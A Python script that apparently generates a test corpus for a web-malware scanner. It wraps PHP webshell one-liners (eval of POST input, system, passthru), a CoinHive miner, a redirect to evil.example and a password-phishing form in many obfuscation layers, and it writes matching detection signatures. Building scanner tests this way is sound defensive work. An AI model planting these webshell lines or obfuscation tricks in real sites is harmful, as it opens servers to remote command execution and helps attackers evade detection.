#!/usr/bin/env python3
"""Writes a deterministic corpus of obfuscated and clean web files for the
differential scan check (bench/diff_scan.sh).

Every file wraps one of a few payloads (PHP droppers, a JavaScript miner, a
phishing form, or harmless code) in one or more obfuscation layers, chosen so
that every normalisation path of the scanner has work to do: chr() calls with
decimal, hex, octal and XOR arguments; \\x and octal escapes; %XX escapes (also
double-encoded); HTML entities (named, decimal, hex, nested); split string
literals; comments and odd whitespace between tokens; "@" operators; spaced
open tags; no-break spaces, byte-order marks, filler ideographs and UTF-16
text; CR LF line ends; look-alike letters in page titles; multi-byte text;
$GLOBALS forms; inline eval(base64_decode()) layers (plain, gzinflate,
gzuncompress); goto spaghetti; heredocs and __halt_compiler tails. File types
vary (php, html, js, txt, htaccess, no extension), so every chain of the
dispatch runs.

Usage: make_obfuscated_corpus.py OUT_DIR [COUNT]   (default COUNT 2400)

It also writes OUT_DIR/../corpus-sigs.desc (a make_sigdb description) and
OUT_DIR/../corpus-hs.txt (make_hs_fixtures pattern specs, one a line): a few
signatures that the payloads hit, to add to a generated database.
"""
import base64
import os
import random
import sys
import zlib

PHP_PAYLOADS = [
    "eval($_POST['cmd']);",
    "eval(base64_decode($_GET['q']));",
    "system($_REQUEST['c']);",
    "assert($_COOKIE['a']);",
    "eval(gzinflate($data));",
    "file_put_contents($f, $_POST['body']);",
    "create_function('', $_REQUEST['fn']);",
    "passthru($cmd);",
]
BENIGN_PHP = [
    "echo htmlspecialchars($title, ENT_QUOTES, 'UTF-8');",
    "$out .= sprintf('<li>%s</li>', esc_html($item));",
    "return array_map('trim', explode(',', $list));",
    "if (isset($opts['debug'])) { error_log('debug on'); }",
    "$total = $price * (1 + $tax / 100);",
]
JS_PAYLOADS = [
    "var miner = new CoinHive.Anonymous('key'); miner.start(); // coinhive",
    "document.location = 'https://evil.example/click?id=' + id;",
    "var algo = 'cryptonight';",
]
BENIGN_JS = [
    "document.getElementById('menu').classList.toggle('open');",
    "var items = list.map(function (x) { return x * 2; });",
]
PHISHING = ('<form method="post" action="https://x.example/login.php">'
            '<input type="text" name="user"><input type="password" name="pw"></form>')

# Signatures for the generated database that the payloads above hit.
CORPUS_SIGS = [
    (9001, "_FlexDBShe", r"eval\s*\(\s*\$_POST\["),
    (9002, "_FlexDBShe", r"system\s*\(\s*\$_REQUEST"),
    (9003, "_FlexDBShe", r"eval\s*\(\s*base64_decode\s*\(\s*\$_GET"),
    (9004, "_JSVirSig", r"CoinHive\.Anonymous"),
    (9005, "_SusDB", r"passthru\s*\(\s*\$cmd"),
]
HS_FAMILY = {"_FlexDBShe": "php", "_JSVirSig": "js", "_SusDB": "sus"}


def chr_call(c, rng):
    v = ord(c)
    form = rng.randrange(5)
    if form == 0:
        return f"chr({v})"
    if form == 1:
        return f"CHR(0x{v:x})"
    if form == 2:
        return f"chr(0{v:o})"
    if form == 3:
        k = rng.randrange(1, 64)
        return f"chr({v ^ k}^{k})"
    return f"chr ( {v} )"


def as_chr(text, rng):
    return ".".join(chr_call(c, rng) for c in text)


def as_hex_escapes(text, rng):
    out = []
    for c in text:
        if rng.random() < 0.5:
            out.append(f"\\x{ord(c):02x}")
        else:
            out.append(f"\\{ord(c):03o}")
    return "".join(out)


def as_percent(text, rng, double=False):
    out = []
    for c in text:
        enc = f"%{ord(c):02X}"
        if double and rng.random() < 0.3:
            enc = "%25" + enc[1:]
        out.append(enc if rng.random() < 0.8 else c)
    return "".join(out)


def as_entities(text, rng):
    out = []
    for c in text:
        r = rng.random()
        if c == "<":
            out.append("&lt;")
        elif c == "&":
            out.append("&amp;")
        elif r < 0.4:
            out.append(f"&#{ord(c)};")
        elif r < 0.7:
            out.append(f"&#x{ord(c):x};")
        elif r < 0.75:
            out.append(f"&amp;#{ord(c)};")
        else:
            out.append(c)
    return "".join(out)


def split_literal(word, rng):
    q = rng.choice("'\"")
    parts, i = [], 0
    while i < len(word):
        n = rng.randrange(1, 4)
        parts.append(q + word[i:i + n] + q)
        i += n
    return rng.choice([".", " . ", "+", " .  "]).join(parts)


def spread_whitespace(code, rng):
    out = []
    for c in code:
        out.append(c)
        if c in "(),;=." and rng.random() < 0.5:
            out.append(rng.choice([" ", "  ", "\t", "\n", " @", "\r\n"]))
    return "".join(out)


def with_comments(code, rng):
    out = []
    for tok in code.split("("):
        out.append(tok)
        out.append(rng.choice(["/*x*/(", "(", "# c\n(", "// note\n("]))
    return "".join(out)[:-1]


def base64_layers(code, rng, depth):
    body = code
    for _ in range(depth):
        kind = rng.randrange(3)
        raw = body.encode("latin-1", "replace")
        if kind == 0:
            enc = base64.b64encode(raw).decode()
            body = f"eval(base64_decode('{enc}'));"
        elif kind == 1:
            comp = zlib.compressobj(9, zlib.DEFLATED, -15)
            enc = base64.b64encode(comp.compress(raw) + comp.flush()).decode()
            body = f"eval(gzinflate(base64_decode('{enc}')));"
        else:
            enc = base64.b64encode(zlib.compress(raw)).decode()
            body = f"eval(gzuncompress(base64_decode(\"{enc}\")));"
    return body


def goto_spaghetti(stmts, rng):
    labels = [f"L{rng.randrange(10**6)}" for _ in stmts]
    order = list(range(len(stmts)))
    rng.shuffle(order)
    out = [f"goto {labels[0]};"]
    for i in order:
        nxt = f"goto {labels[i + 1]};" if i + 1 < len(stmts) else "goto END;"
        out.append(f"{labels[i]}: {stmts[i]} {nxt}")
    out.append("END:")
    return "function f() { " + " ".join(out) + " }"


def filler(rng, lines):
    words = ["alpha", "beta", "gamma", "delta", "render", "widget", "option", "value"]
    out = []
    for _ in range(lines):
        a, b = rng.choice(words), rng.choice(words)
        out.append(f"${a}_{b} = get_option('{b}_{a}', {rng.randrange(1000)});")
    return "\n".join(out)


def php_file(rng, payload):
    layer = rng.randrange(14)
    head = rng.choice(["<?php\n", "<?php ", "<? PHP ", "<?  php\n", "<?=", "<?php\r\n"])
    fill = filler(rng, rng.randrange(1, 60))
    if layer == 0:
        body = payload
    elif layer == 1:
        fn, rest = payload.split("(", 1)
        body = f"$f = {as_chr(fn, rng)}; $f({rest}"
        body += f"\n$g = {as_chr(payload, rng)};"
    elif layer == 2:
        body = f'$s = "{as_hex_escapes(payload, rng)}";'
    elif layer == 3:
        body = f"$u = urldecode('{as_percent(payload, rng, double=True)}');"
    elif layer == 4:
        fn, rest = payload.split("(", 1)
        body = f"$f = {split_literal(fn, rng)}; $f({rest}"
    elif layer == 5:
        body = spread_whitespace(payload, rng)
    elif layer == 6:
        body = with_comments(payload, rng)
    elif layer == 7:
        body = base64_layers(payload, rng, rng.randrange(1, 4))
    elif layer == 8:
        body = goto_spaghetti([fill.split("\n")[0], payload, "echo 1;"], rng)
        body += "\n" + goto_spaghetti(["$a=1;", "$b=2;", payload], rng)
    elif layer == 9:
        body = ("${${\"GLOBALS\"}['cmd']} = $_POST['x']; $GLOBALS[\"fn\"]('a'); "
                "${\"GLOBALS\"}['k'] = 1;\n" + payload)
    elif layer == 10:
        body = f"$h = <<<EOT\n{payload}\nEOT;\n$n = <<<'RAW'\nraw {payload}\nRAW;\n"
    elif layer == 11:
        body = payload + "\n__halt_compiler();" + "".join(chr(rng.randrange(256)) for _ in range(200))
    elif layer == 12:
        body = "@" + payload.replace("(", " ( @", 1)
    else:
        body = f'$e = "&#101;&#118;&#97;&#108;"; echo "&lt;b&gt;{as_entities(payload, rng)}";'
    return head + fill + "\n" + body + "\n" + filler(rng, rng.randrange(0, 20)) + "\n"


def html_file(rng, payload_js, phish):
    title = rng.choice(["Sign in", "PayPal login", "Bank secure"])
    if rng.random() < 0.5:  # look-alike letters in the title
        title = title.replace("a", "\u0430").replace("o", "\u043e").replace("e", "\u0435")
    parts = [f"<!DOCTYPE html>\n<html>\n<head>\n<title>{title}</title>\n</head>\n<body>\n"]
    parts.append("<p>Caf\u00e9 &amp; cr\u00e8me \u2014 \u65e5\u672c</p>\n")
    r = rng.randrange(6)
    js = payload_js
    if r == 0:
        js = f"var s = '{as_percent(payload_js, rng)}'; eval(unescape(s));"
    elif r == 1:
        js = f"var s = '{as_hex_escapes(payload_js, rng)}';"
    elif r == 2:
        js = f"var s = {split_literal(payload_js, rng)};"
    elif r == 3:
        js = "document.write(" + as_chr("coinhive", rng) + ");\n" + payload_js
    parts.append(f"<script>\n{js}\n</script>\n")
    if phish:
        parts.append(as_entities(PHISHING, rng) if rng.random() < 0.4 else PHISHING)
    parts.append("\n<div>\u00a0\u00a0spaced\u00a0text</div>\n</body>\n</html>\n")
    return "".join(parts)


def plain_text(rng, payload):
    r = rng.randrange(4)
    body = f"notes {rng.randrange(10**6)}\n"
    if r == 0:
        body += payload
    elif r == 1:
        body += as_percent(payload, rng)
    elif r == 2:
        body += "x \u914d y \u5185 z \ufeff " + payload
    else:
        body += "<?php " + with_comments(payload, rng) + " ?>"
    return body + "\n"


def encode(rng, text):
    r = rng.random()
    if r < 0.05:
        return b"\xff\xfe" + text.encode("utf-16-le")
    if r < 0.08:
        return b"\xfe\xff" + text.encode("utf-16-be")
    data = text.encode("utf-8", "surrogatepass")
    if r < 0.18:
        data = b"\xef\xbb\xbf" + data
    if r < 0.28:
        data = data.replace(b"\n", b"\r\n")
    if r > 0.95:  # a stray invalid byte or two
        data = data[: len(data) // 2] + b"\xc3\x28\xa0\xa1" + data[len(data) // 2:]
    return data


def main():
    # An option is never an output folder: "--help" would otherwise become
    # a directory of 2,400 files.
    if len(sys.argv) < 2 or sys.argv[1].startswith("-"):
        print(__doc__.strip(), file=sys.stderr)
        sys.exit(0 if len(sys.argv) > 1 and sys.argv[1] in ("-h", "--help") else 2)
    out_dir = sys.argv[1]
    count = int(sys.argv[2]) if len(sys.argv) > 2 else 2400
    rng = random.Random(20261226)
    os.makedirs(out_dir, exist_ok=True)
    for n in range(count):
        sub = os.path.join(out_dir, f"d{n % 40:02d}")
        os.makedirs(sub, exist_ok=True)
        kind = rng.randrange(10)
        malicious = rng.random() < 0.6
        if kind < 6:
            payload = rng.choice(PHP_PAYLOADS if malicious else BENIGN_PHP)
            text, ext = php_file(rng, payload), rng.choice([".php", ".php", ".inc", ".phtml", ""])
        elif kind < 8:
            payload = rng.choice(JS_PAYLOADS if malicious else BENIGN_JS)
            text = html_file(rng, payload, malicious and rng.random() < 0.4)
            ext = rng.choice([".html", ".htm", ".tpl", ".php"])
        elif kind == 8:
            payload = rng.choice(JS_PAYLOADS if malicious else BENIGN_JS)
            text, ext = payload + "\n" + filler(rng, 5).replace("$", "var "), ".js"
        else:
            payload = rng.choice(PHP_PAYLOADS if malicious else BENIGN_PHP)
            text, ext = plain_text(rng, payload), rng.choice([".txt", ".htaccess", ""])
        name = f"f{n:05d}{ext}" if ext != ".htaccess" else f"f{n:05d}/.htaccess"
        path = os.path.join(sub, name)
        os.makedirs(os.path.dirname(path), exist_ok=True)
        with open(path, "wb") as f:
            f.write(encode(rng, text))
    parent = os.path.dirname(os.path.abspath(out_dir))
    with open(os.path.join(parent, "corpus-sigs.desc"), "w") as f:
        for sig_id, lst, pattern in CORPUS_SIGS:
            f.write(f"pattern\t{lst}\t{pattern}\tSMW-CORP-{sig_id}-planted\n")
    with open(os.path.join(parent, "corpus-hs.txt"), "w") as f:
        for sig_id, lst, pattern in CORPUS_SIGS:
            f.write(f"{HS_FAMILY[lst]}:{sig_id}:{pattern}\n")


if __name__ == "__main__":
    main()
